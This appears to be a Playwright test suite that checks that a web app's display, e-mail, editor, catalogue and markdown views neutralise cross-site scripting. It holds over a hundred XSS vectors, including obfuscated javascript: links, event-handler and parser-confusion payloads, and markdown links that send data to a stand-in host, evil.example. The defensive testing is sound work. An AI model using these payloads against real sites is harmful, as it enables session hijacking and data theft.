import { expect, test, type Page } from './fixtures.ts';

// Each payload reports through one of the three hooked functions, so a vector that runs is seen.
const PAYLOADS = ["alert('xss')", 'print()', "fetch('/xss-probe')"] as const;

/** Script-running HTML, with {P} standing for the payload. */
const TEMPLATES: string[] = [
  // script elements, plain, nested and malformed
  '<script>{P}</script>',
  '<ScRiPt>{P}</sCrIpT>',
  '<script src="data:text/javascript,{P}"></script>',
  '<script>/*</script><img src=x onerror="{P}">*/</script>',
  '<<script>script>{P}<</script>/script>',
  '<scr<script>ipt>{P}</scr</script>ipt>',
  '"><script>{P}</script>',
  "'><img src=x onerror={P}>",
  '</title><script>{P}</script>',
  '</textarea><script>{P}</script>',
  '</style><script>{P}</script>',
  '<img """><script>{P}</script>">',
  '<img src=x onerror="{P}"//',
  '<svg><script>{P}</script></svg>',
  '<svg><script xlink:href="data:text/javascript,{P}"></script></svg>',
  '<math><script>{P}</script></math>',
  // event handlers
  '<img src=x onerror="{P}">',
  '<IMG SRC=x ONERROR="{P}">',
  '<img/src/onerror={P}>',
  '<img src=x onerror\n="{P}">',
  '<img src=x onerror="&#x61;&#x6c;&#x65;&#x72;&#x74;(1)">',
  '<img src=x:alert(alt) onerror=eval(src) alt=0>',
  "<img src=x onerror=\"window['al'+'ert'](1)\">",
  '<image src=x onerror="{P}">',
  '<input type="image" src="x" onerror="{P}">',
  '<svg onload="{P}">',
  '<svg/onload={P}>',
  '<svg><animate onbegin="{P}" attributeName="x" dur="1s"/></svg>',
  '<svg><set attributeName="onmouseover" to="{P}"/><rect width="50" height="50"/></svg>',
  '<svg><foreignObject><img src=x onerror="{P}"></foreignObject></svg>',
  '<body onload="{P}">',
  '<body onpageshow="{P}">',
  '<frameset onload="{P}">',
  '<input onfocus="{P}" autofocus>',
  '<select onfocus="{P}" autofocus><option>x</option></select>',
  '<textarea onfocus="{P}" autofocus>x</textarea>',
  '<keygen autofocus onfocus="{P}">',
  '<a href="#" onfocus="{P}" autofocus>focus</a>',
  '<details open ontoggle="{P}"><summary>x</summary></details>',
  '<video><source onerror="{P}"></video>',
  '<audio src=x onerror="{P}">',
  '<video src=x onerror="{P}"></video>',
  '<marquee onstart="{P}">m</marquee>',
  '<div onmouseover="{P}">hover</div>',
  '<div onpointerenter="{P}">pointer</div>',
  '<p oncopy="{P}">copy</p>',
  '<button onclick="{P}">press</button>',
  '<a href="https://demo.gr/" onclick="{P}">link</a>',
  '<a href="javascript:void(0)" onclick="{P}">void</a>',
  '<x onclick="{P}">custom element</x>',
  '<div style="animation-name:spin" onanimationstart="{P}">anim</div>',
  '<style>@keyframes k{from{opacity:0}to{opacity:1}}</style><div style="animation:k 1s" onanimationstart="{P}">k</div>',
  '<div ontransitionend="{P}" style="transition:opacity 1ms">t</div>',
  '<table background="x" onerror="{P}"><tr><td>t</td></tr></table>',
  '<template><img src=x onerror="{P}"></template>',
  // javascript: and other script addresses in links, forms, media and SVG
  '<a href="javascript:{P}">click</a>',
  '<a href="JaVaScRiPt:{P}">click</a>',
  '<a href="  javascript:{P}">click</a>',
  '<a href="java\tscript:{P}">tab</a>',
  '<a href="java&#x09;script:{P}">tab entity</a>',
  '<a href="jav&#x0A;ascript:{P}">newline entity</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;{P}">decimal</a>',
  '<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;{P}">hex</a>',
  '<a href="&#0000106avascript:{P}">padded</a>',
  '<a href="javascript&colon;{P}">named colon</a>',
  '<a href="javascript&#58;{P}">decimal colon</a>',
  '<a href="javascript&#x3A;{P}">hex colon</a>',
  '<a href="\u0001javascript:{P}">control</a>',
  '<a href="vbscript:msgbox(1)">vbscript</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">data</a>',
  '<a href="data:application/javascript,{P}">data js</a>',
  '<a href="javascript:/*--></title></style></textarea></script></xmp><svg/onload=\'+/"/+/onmouseover=1/+/[*/[]/+{P}//\'>">polyglot</a>',
  '<form action="javascript:{P}"><button>send</button></form>',
  '<form><button formaction="javascript:{P}">send</button></form>',
  '<form id="f1"></form><button form="f1" formaction="javascript:{P}">outside</button>',
  '<form><input type="submit" formaction="javascript:{P}" value="go"></form>',
  '<isindex action="javascript:{P}" type=image>',
  '<iframe src="javascript:{P}"></iframe>',
  '<iframe src="javascript&colon;{P}"></iframe>',
  '<iframe srcdoc="<script>{P}</script>"></iframe>',
  '<iframe srcdoc="&lt;img src=x onerror={P}&gt;"></iframe>',
  '<iframe src="data:text/html,<script>parent.{P}</script>"></iframe>',
  '<object data="javascript:{P}"></object>',
  '<object type="text/html" data="data:text/html,<script>{P}</script>"></object>',
  '<embed src="javascript:{P}">',
  '<img src="javascript:{P}">',
  '<img srcset="javascript:{P} 1x">',
  '<video poster="javascript:{P}"></video>',
  '<svg><a xlink:href="javascript:{P}"><text x="20" y="20">svg link</text></a></svg>',
  '<svg><a href="javascript:{P}"><text x="20" y="20">svg href</text></a></svg>',
  '<svg><a><animate attributeName="href" values="javascript:{P}"/><text x="20" y="20">anim href</text></a></svg>',
  "<svg><use href=\"data:image/svg+xml,&lt;svg id='x' xmlns='http://www.w3.org/2000/svg'&gt;&lt;image href='1' onerror='{P}'/&gt;&lt;/svg&gt;#x\"/></svg>",
  '<math><a xlink:href="javascript:{P}">math link</a></math>',
  '<math><maction actiontype="statusline#http://x" xlink:href="javascript:{P}">m</maction></math>',
  '<meta http-equiv="refresh" content="0;url=javascript:{P}">',
  '<base href="javascript:{P}//"><a href="/relative">relative</a>',
  '<link rel="stylesheet" href="javascript:{P}">',
  '<div style="background:url(javascript:{P})">css url</div>',
  '<div style="width: expression({P})">expression</div>',
  '<applet code="javascript:{P}"></applet>',
  // mutation and parser-confusion vectors
  '<noscript><p title="</noscript><img src=x onerror={P}>"></noscript>',
  '<svg></p><style><a id="</style><img src=1 onerror={P}>">',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror={P}>',
  '<math><mtext><table><mglyph><style><img src=x onerror="{P}">',
  '<svg><style><img src=x onerror="{P}"></style></svg>',
  '<xmp><img src=x onerror="{P}"></xmp>',
  '<listing>&lt;img src=x onerror={P}&gt;</listing>',
  '<textarea><img src=x onerror="{P}"></textarea>',
  '<title><img src=x onerror="{P}"></title>',
  '<!--<img src="--><img src=x onerror={P}//">',
  '<![CDATA[><img src=x onerror={P}>]]>',
  '<div id="x"></div><img src=x onerror="{P}" style="display:none">',
  // the signature logo replacement runs before the sanitiser on e-mail bodies
  '<img class="signature-logo" src="cid:signature-logo" onerror="{P}">',
  '<img class="signature-logo" onerror="{P}">',
  '<img src="cid:x" alt="logo" onerror="{P}">',
  "<img src='cid:signature-logo' alt='logo\" onerror=\"{P}'>",
  '<img src="cid:signature-logo"/onerror={P}>',
];

const VECTORS = TEMPLATES.map((t, i) => t.replaceAll('{P}', PAYLOADS[i % PAYLOADS.length]));
const PLACES = ['display', 'email', 'editor-raw', 'editor-sanitized', 'catalogue'] as const;

test.beforeEach(async ({ request }) => {
  await request.post('/__demo/reset');
});

async function hookScriptSinks(page: Page, hits: string[]) {
  page.on('dialog', async (dialog) => {
    hits.push(`dialog:${dialog.type()}:${dialog.message()}`);
    await dialog.dismiss();
  });
  await page.exposeFunction('__xssHit', (what: string) => hits.push(what));
  await page.addInitScript((vectors) => {
    const w = window as unknown as Record<string, unknown> & { __xssHit: (s: string) => void };
    w.__xssVectors = vectors;
    w.alert = (...args: unknown[]) => w.__xssHit(`alert:${args.join(',')}`);
    w.print = () => w.__xssHit('print');
    w.confirm = () => {
      w.__xssHit('confirm');
      return false;
    };
    const realFetch = window.fetch.bind(window);
    w.fetch = (input: RequestInfo | URL, init?: RequestInit) => {
      const url = String(input instanceof Request ? input.url : input);
      if (url.includes('xss-probe')) {
        w.__xssHit(`fetch:${url}`);
        return Promise.resolve(new Response(''));
      }
      return realFetch(input, init);
    };
  }, VECTORS);
}

/** Gives every handler a chance: pointer, focus, clipboard and click events on every element shown. */
async function exercise(page: Page) {
  await page.evaluate(async () => {
    // In the editors only the documents matter: their toolbars are our own buttons.
    const root = document.querySelector('[data-testid="xss-place"]')!;
    const shown = root.querySelector('.ql-editor')
      ? Array.from(root.querySelectorAll('.ql-editor *'))
      : Array.from(root.querySelectorAll('*'));
    // Following a link or sending a form would leave the page; the addresses are checked separately.
    window.addEventListener(
      'click',
      (e) => {
        const el = (e.target as Element).closest('a, button, input[type=submit], input[type=image]');
        if (el) e.preventDefault();
      },
      true,
    );
    window.addEventListener('submit', (e) => e.preventDefault(), true);
    for (const el of shown) {
      for (const type of ['mouseover', 'mouseenter', 'pointerenter', 'pointerover', 'focus', 'copy']) {
        el.dispatchEvent(new Event(type, { bubbles: true }));
      }
      (el as HTMLElement).click?.();
    }
    await new Promise((r) => setTimeout(r, 1500));
  });
}

/** Markup that could run script if it were ever reached: any of it left in a place is a failure. */
async function dangerousMarkup(page: Page): Promise<string[]> {
  return page.evaluate(() => {
    const found: string[] = [];
    const root = document.querySelector('[data-testid="xss-place"]')!;
    const scriptAddress = /^\s*(javascript|vbscript|data:(?!image\/(png|gif|jpe?g|webp|svg\+xml)[;,]))/i;
    for (const el of Array.from(root.querySelectorAll('*'))) {
      const tag = el.tagName.toLowerCase();
      // The editor's own video embed is a frame of a web address (or of nothing, once cleaned).
      const videoEmbed =
        tag === 'iframe' &&
        el.classList.contains('ql-video') &&
        /^(https?:|about:blank$)/i.test(el.getAttribute('src') ?? '');
      if (
        !videoEmbed &&
        [
          'script',
          'iframe',
          'object',
          'embed',
          'frame',
          'frameset',
          'applet',
          'base',
          'meta',
          'link',
        ].includes(tag)
      ) {
        found.push(`<${tag}>`);
      }
      for (const attr of Array.from(el.attributes)) {
        const name = attr.name.toLowerCase();
        if (name.startsWith('on') || name === 'srcdoc' || name === 'formaction')
          found.push(`${tag}[${name}]`);
        if (
          ['href', 'src', 'xlink:href', 'action', 'poster', 'background', 'srcset', 'data'].includes(name) &&
          scriptAddress.test(attr.value)
        ) {
          found.push(`${tag}[${name}=${attr.value.slice(0, 40)}]`);
        }
      }
    }
    return found;
  });
}

test('the sink hooks see a script that does run', async ({ page }) => {
  const hits: string[] = [];
  await hookScriptSinks(page, hits);
  await page.goto('/harness.html?widget=xss&place=display');
  await page.evaluate(() => {
    const box = document.createElement('div');
    box.innerHTML = '<img src="x" onerror="alert(\'control\'); print(); fetch(\'/xss-probe-control\')">';
    document.body.append(box);
  });
  await expect.poll(() => hits.length).toBe(3);
  expect(hits).toEqual(['alert:control', 'print', expect.stringContaining('fetch:')]);
});

for (const place of PLACES) {
  test(`none of ${VECTORS.length} vectors runs in the place "${place}"`, async ({ page }) => {
    test.setTimeout(120_000);
    expect(VECTORS.length).toBeGreaterThanOrEqual(100);
    const hits: string[] = [];
    await hookScriptSinks(page, hits);
    const errors: string[] = [];
    page.on('pageerror', (e) => errors.push(e.message));
    await page.goto(`/harness.html?widget=xss&place=${place}`);
    const shown = page.locator('[data-testid="xss-place"] > section');
    await expect(shown).toHaveCount(VECTORS.length);
    if (place.startsWith('editor'))
      await expect(page.locator('.ql-editor')).toHaveCount(VECTORS.length, { timeout: 20_000 });
    await page.waitForTimeout(500);
    await exercise(page);
    expect(hits).toEqual([]);
    expect(await dangerousMarkup(page)).toEqual([]);
    expect(errors).toEqual([]);
  });
}

test(`none of ${VECTORS.length} vectors runs inside the inbox's message frames`, async ({ page }) => {
  test.setTimeout(120_000);
  const hits: string[] = [];
  await hookScriptSinks(page, hits);
  const errors: string[] = [];
  page.on('pageerror', (e) => errors.push(e.message));
  await page.goto('/harness.html?widget=xss&place=email-frame');
  await expect(page.locator('[data-testid="xss-place"] iframe[sandbox="allow-same-origin"]')).toHaveCount(VECTORS.length);
  // Every element of every frame gets the events that could start a handler.
  const handled = await page.evaluate(() => {
    let count = 0;
    for (const frame of Array.from(document.querySelectorAll<HTMLIFrameElement>('[data-testid="xss-place"] iframe'))) {
      const doc = frame.contentDocument;
      if (!doc) continue;
      for (const el of Array.from(doc.body?.querySelectorAll('*') ?? [])) {
        for (const type of ['mouseover', 'mouseenter', 'pointerenter', 'pointerover', 'focus', 'click']) el.dispatchEvent(new Event(type, { bubbles: true, cancelable: true }));
        count += 1;
      }
    }
    return count;
  });
  expect(handled).toBeGreaterThan(0);
  expect(hits).toEqual([]);
  expect(errors).toEqual([]);
  expect(await page.evaluate(() => (window as unknown as { __xss?: unknown }).__xss)).toBeUndefined();
});

/** Markdown's own ways to a script, an outside request or another host, with {P} as the payload. */
const MARKDOWN_TEMPLATES: string[] = [
  '[a](JaVaScRiPt:{P})',
  '[a](javascript&#58;{P})',
  '[a](javascript&colon;{P})',
  '<javascript:{P}>',
  '[ref link][r]\n\n[r]: javascript:{P}',
  '[ref image]\n\n![ref image]\n\n[ref image]: javascript:{P}',
  '[x](//evil.example)',
  '[x](/\\evil.example)',
  '[x](</\t/evil.example>)',
  '![t](https://evil.example/?q=secret)',
  '![](https://evil.example/pixel.gif)',
  '![t](javascript:{P})',
  '[![inner](https://evil.example/i.png)](https://evil.example/)',
  '[d](data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==)',
  '[v](vbscript:msgbox(1))',
  '[m](mailto:a@evil.example) [t](tel:+30210)',
  '[h](#/admin)',
  '<a href="javascript:{P}">raw</a>',
  '<img src="https://evil.example/raw.png" onerror="{P}">',
  '| a | b |\n|---|---|\n| <img src=x onerror={P}> | [c](javascript:{P}) |',
  '- [ ] <script>{P}</script>',
  '```html\n<script>{P}</script>\n```',
];
const MARKDOWN_VECTORS = [...VECTORS, ...MARKDOWN_TEMPLATES.map((t, i) => t.replaceAll('{P}', PAYLOADS[i % PAYLOADS.length]))];

for (const place of ['markdown', 'draft-preview'] as const) {
  test(`none of ${MARKDOWN_VECTORS.length} vectors runs, fetches or leaves the site from the place "${place}"`, async ({ page, baseURL }) => {
    test.setTimeout(120_000);
    const hits: string[] = [];
    await hookScriptSinks(page, hits);
    await page.addInitScript((vectors) => {
      (window as unknown as { __xssVectors: string[] }).__xssVectors = vectors;
    }, MARKDOWN_VECTORS);
    const outside: string[] = [];
    const origin = new URL(baseURL!).origin;
    page.on('request', (r) => {
      if (!r.url().startsWith(origin) && !r.url().startsWith('data:')) outside.push(r.url());
    });
    const errors: string[] = [];
    page.on('pageerror', (e) => errors.push(e.message));
    await page.goto(`/harness.html?widget=xss&place=${place}`);
    await expect(page.locator('[data-testid="xss-place"] > section')).toHaveCount(MARKDOWN_VECTORS.length);
    // The renderer has loaded once the first vector is drawn by it, not as the plain-text stand-in.
    await expect(page.locator('[data-markdown="pending"]')).toHaveCount(0);
    await exercise(page);
    expect(hits).toEqual([]);
    expect(await dangerousMarkup(page)).toEqual([]);
    const found = await page.evaluate(() => {
      const root = document.querySelector('[data-testid="xss-place"]')!;
      const tags = Array.from(root.querySelectorAll('img, script, iframe, object, embed, image')).map((el) => el.tagName);
      const handlers = Array.from(root.querySelectorAll('*')).flatMap((el) => Array.from(el.attributes).filter((a) => a.name.startsWith('on')).map((a) => a.name));
      const hrefs = Array.from(root.querySelectorAll('[href]')).map((el) => el.getAttribute('href')!);
      const badHrefs = hrefs.filter((h) => !/^https?:\/\//i.test(h) && !(h.startsWith('/') && new URL(h, location.origin).origin === location.origin));
      return { tags, handlers, badHrefs, purified: window.__xssPurifyRemoved!() };
    });
    expect(found).toEqual({ tags: [], handlers: [], badHrefs: [], purified: [] });
    expect(outside).toEqual([]);
    expect(errors).toEqual([]);
  });
}
